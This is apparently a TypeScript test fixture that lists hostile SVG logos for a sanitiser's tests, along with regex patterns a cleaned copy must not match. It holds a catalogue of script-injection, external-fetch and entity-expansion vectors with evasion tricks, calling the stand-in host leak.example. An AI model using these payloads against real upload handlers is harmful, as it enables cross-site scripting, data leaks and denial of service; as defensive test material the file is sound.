/**
 * Hostile SVG logos shared by the sanitiser's unit tests, the back office's
 * upload tests and the browser suite. Each tries to run the script `RUN` or
 * to reach leak.example in its own way; `SVG_TRACES` are what a clean copy
 * may hold none of.
 */

export const SVG_NS = 'xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink"';
/** Sets a flag and opens a dialog: a probe in the page sees either. */
export const RUN = "window.__pwned=1;alert('pwned')";
/**
 * Builds an address on the one outside host these logos try to reach, so a single pattern in
 * `SVG_TRACES` recognises them all; changing the host means changing that pattern too. The name is
 * inserted as it is, without escaping, into attributes and style sheets, so it must hold no
 * quotes, brackets or spaces. Two entries ask for `image.png`: a request for that name alone does
 * not tell which of them made it.
 */
export const leak = (name: string) => `https://leak.example/${name}`;
/** The harmless part of every hostile logo; it stays in the clean copy. */
export const DRAWING = '<rect width="64" height="64" fill="#a8322a"/>';

/**
 * `btoa` throws on characters above U+00FF, so the text must stay within that range; a throw here
 * would happen while the list below is being built and fail the import of the module. Once
 * encoded, the script no longer shows as plain text, so the data image entry is recognised by its
 * `data:image/svg` prefix and not by the `pwned` pattern.
 */
const base64 = (ascii: string) => btoa(ascii);

/**
 * One logo and the outcome expected of it. Without `refused`, the expectation is a cleaned copy
 * holding none of `SVG_TRACES`; with it, there is no copy to inspect, so a test over the whole
 * list has to branch on this field first.
 */
export interface HostileSvg {
  /**
   * Tells the cases apart in test output, so it stays unique in the list.
   */
  readonly name: string;
  /**
   * The complete source text, which need not begin with `<svg`: a style sheet instruction or a
   * document type comes first in some entries, and broken markup is kept broken on purpose.
   */
  readonly svg: string;
  /** Refused as a whole (not well-formed, or declaring entities) rather than cleaned. */
  readonly refused?: boolean;
}

/** What no clean copy may hold, whatever the vector. */
export const SVG_TRACES: readonly RegExp[] = [
  /pwned/,
  /leak\.example/,
  /script/i,
  /\son[a-z]+\s*=/i,
  /<foreignObject/i,
  /<(animate\w*|set)\b/i,
  /data:image\/svg/i,
  /@import/i,
  /include/i,
  /image(-set)?\(|expression\(/i,
  /url\((?![\s'"]*(#|data:image\/(png|jpeg);))/i,
  /xml:base/i,
  /<!DOCTYPE|<!ENTITY|<\?/i,
];

/**
 * Exact spelling matters here. Deleting the inner `<script></script>` from
 * `<scr<script></script>ipt>` would join the rest into a new `<script>`. `&#x53;` is read as S, so
 * that link becomes `JaVaScRiPt:` only after parsing. In the CSS escapes the doubled backslashes
 * leave one in the text: `\75 ` ends at its space, `\000075` ends after six digits, and both give
 * u. The nested entities multiply: a is 4 words, b 32, c 256 and d 2048. `RUN` holds single
 * quotes, so the handler in single quotes swaps them for double ones.
 */
export const HOSTILE_SVGS: readonly HostileSvg[] = [
  { name: 'a script element', svg: `<svg ${SVG_NS}>${DRAWING}<script>${RUN}</script></svg>` },
  {
    name: 'a mixed-case script with CDATA',
    svg: `<svg ${SVG_NS}>${DRAWING}<ScRiPt type="text/javascript"><![CDATA[${RUN}]]></ScRiPt></svg>`,
  },
  { name: 'an external script', svg: `<svg ${SVG_NS}>${DRAWING}<script href="${leak('script.js')}"/></svg>` },
  {
    name: 'a script under an svg: prefix',
    svg: `<svg ${SVG_NS} xmlns:svg="http://www.w3.org/2000/svg">${DRAWING}<svg:script>${RUN}</svg:script></svg>`,
  },
  {
    name: 'a script in the XHTML namespace',
    svg: `<svg ${SVG_NS} xmlns:h="http://www.w3.org/1999/xhtml">${DRAWING}<h:script>${RUN}</h:script></svg>`,
  },
  { name: 'an onload handler', svg: `<svg ${SVG_NS} onload="${RUN}">${DRAWING}</svg>` },
  {
    name: 'mixed-case handlers',
    svg: `<svg ${SVG_NS}><rect width="64" height="64" fill="#a8322a" OnClick="${RUN}" onMouseOver='${RUN.replace(/'/g, '"')}'/></svg>`,
  },
  {
    name: 'an unquoted handler (not well-formed)',
    svg: `<svg ${SVG_NS}><rect width="64" height="64" onclick=alert(1) onmouseover=${RUN.replace(/'/g, '')}/></svg>`,
    refused: true,
  },
  {
    name: 'a script rebuilt by a removal (not well-formed)',
    svg: `<svg ${SVG_NS}>${DRAWING}<scr<script></script>ipt>${RUN}</script></svg>`,
    refused: true,
  },
  { name: 'an unclosed script', svg: `<svg ${SVG_NS}>${DRAWING}<script>${RUN}`, refused: true },
  { name: 'a javascript: link', svg: `<svg ${SVG_NS}><a href="javascript:${RUN}">${DRAWING}</a></svg>` },
  {
    name: 'a javascript: xlink with spaces, case and character references',
    svg: `<svg ${SVG_NS}><a xlink:href="  JaVa&#x53;cRiPt:${RUN}">${DRAWING}</a></svg>`,
  },
  {
    name: 'an outside image',
    svg: `<svg ${SVG_NS}>${DRAWING}<image href="${leak('image.png')}" width="10" height="10"/></svg>`,
  },
  {
    name: 'an outside use',
    svg: `<svg ${SVG_NS}>${DRAWING}<use xlink:href="${leak('sprite.svg#a')}"/></svg>`,
  },
  {
    name: 'an outside filter image',
    svg: `<svg ${SVG_NS}><filter id="f"><feImage href="${leak('filter.png')}"/></filter>${DRAWING}</svg>`,
  },
  {
    name: 'a relative link under an outside xml:base',
    svg: `<svg ${SVG_NS} xml:base="${leak('base/')}">${DRAWING}<image href="x.png" width="10" height="10"/></svg>`,
  },
  {
    name: 'an SVG data image carrying a script',
    svg: `<svg ${SVG_NS}>${DRAWING}<image width="10" height="10" href="data:image/svg+xml;base64,${base64(`<svg xmlns="http://www.w3.org/2000/svg" onload="${RUN}"/>`)}"/></svg>`,
  },
  {
    name: 'an SVG data use',
    svg: `<svg ${SVG_NS}>${DRAWING}<use href="data:image/svg+xml,%3Csvg%20onload='${encodeURIComponent(RUN)}'/%3E#a"/></svg>`,
  },
  {
    name: 'an XInclude',
    svg: `<svg ${SVG_NS} xmlns:xi="http://www.w3.org/2001/XInclude">${DRAWING}<xi:include href="${leak('include.svg')}"/></svg>`,
  },
  {
    name: 'a foreignObject with HTML',
    svg: `<svg ${SVG_NS}>${DRAWING}<foreignObject width="64" height="64"><img xmlns="http://www.w3.org/1999/xhtml" src="${leak('fo.png')}" onerror="${RUN}"/></foreignObject></svg>`,
  },
  {
    name: 'an animation setting a handler and a link',
    svg: `<svg ${SVG_NS}><a href="#x">${DRAWING}<set attributeName="onmouseover" to="${RUN}"/><animate attributeName="href" values="javascript:${RUN}" dur="1s"/></a></svg>`,
  },
  {
    name: 'a transform animation pointing at a link',
    svg: `<svg ${SVG_NS}><a href="#x">${DRAWING}<animateTransform attributeName="xlink:href" values="javascript:${RUN}"/><animateMotion><mpath href="${leak('path.svg#p')}"/></animateMotion></a></svg>`,
  },
  {
    name: 'CSS with an outside url(',
    svg: `<svg ${SVG_NS}><style>rect{fill:url(${leak('fill.svg#p')})}</style>${DRAWING}</svg>`,
  },
  {
    name: 'CSS @import',
    svg: `<svg ${SVG_NS}><style>@import url("${leak('style.css')}");</style>${DRAWING}</svg>`,
  },
  {
    name: 'CSS url( written with escapes and comments',
    svg:
      `<svg ${SVG_NS}><style>` +
      `rect{fill:\\75 rl(${leak('escaped.svg#a')})}` +
      `circle{fill:\\000075rl(${leak('long-escape.svg#a')})}` +
      `path{fill:\\u\\72\\6c(${leak('letter-escape.svg#a')})}` +
      `g{fill:u/**/r/* x */l(${leak('comment.svg#a')})}` +
      `</style>${DRAWING}</svg>`,
  },
  {
    name: 'CSS image(, image-set( and expression(',
    svg:
      `<svg ${SVG_NS}><style>rect{fill:image("${leak('image.png')}");stroke:-webkit-image-set("${leak('set.png')}" 1x)}</style>` +
      `<rect width="64" height="64" fill="#a8322a" style="width:expression(${RUN})"/></svg>`,
  },
  {
    name: 'a style attribute with url(',
    svg: `<svg ${SVG_NS}><rect width="64" height="64" fill="#a8322a" style="stroke:url('${leak('attr.svg#p')}')"/></svg>`,
  },
  {
    name: 'a presentation attribute with url(',
    svg: `<svg ${SVG_NS}><rect width="64" height="64" fill="url(${leak('fill-attr.svg#p')})" filter="url( '${leak('filter.svg#f')}' )"/>${DRAWING}</svg>`,
  },
  {
    name: 'a style sheet instruction',
    svg: `<?xml-stylesheet href="${leak('pi.css')}"?><svg ${SVG_NS}>${DRAWING}</svg>`,
  },
  {
    name: 'nested entities (billion laughs)',
    svg:
      '<!DOCTYPE svg [<!ENTITY a "pwned pwned pwned pwned"><!ENTITY b "&a;&a;&a;&a;&a;&a;&a;&a;">' +
      `<!ENTITY c "&b;&b;&b;&b;&b;&b;&b;&b;"><!ENTITY d "&c;&c;&c;&c;&c;&c;&c;&c;">]><svg ${SVG_NS}><text>&d;</text>${DRAWING}</svg>`,
    refused: true,
  },
  {
    name: 'an outside entity',
    svg: `<!DOCTYPE svg [<!ENTITY x SYSTEM "${leak('entity.xml')}">]><svg ${SVG_NS}><text>&x;</text>${DRAWING}</svg>`,
    refused: true,
  },
];
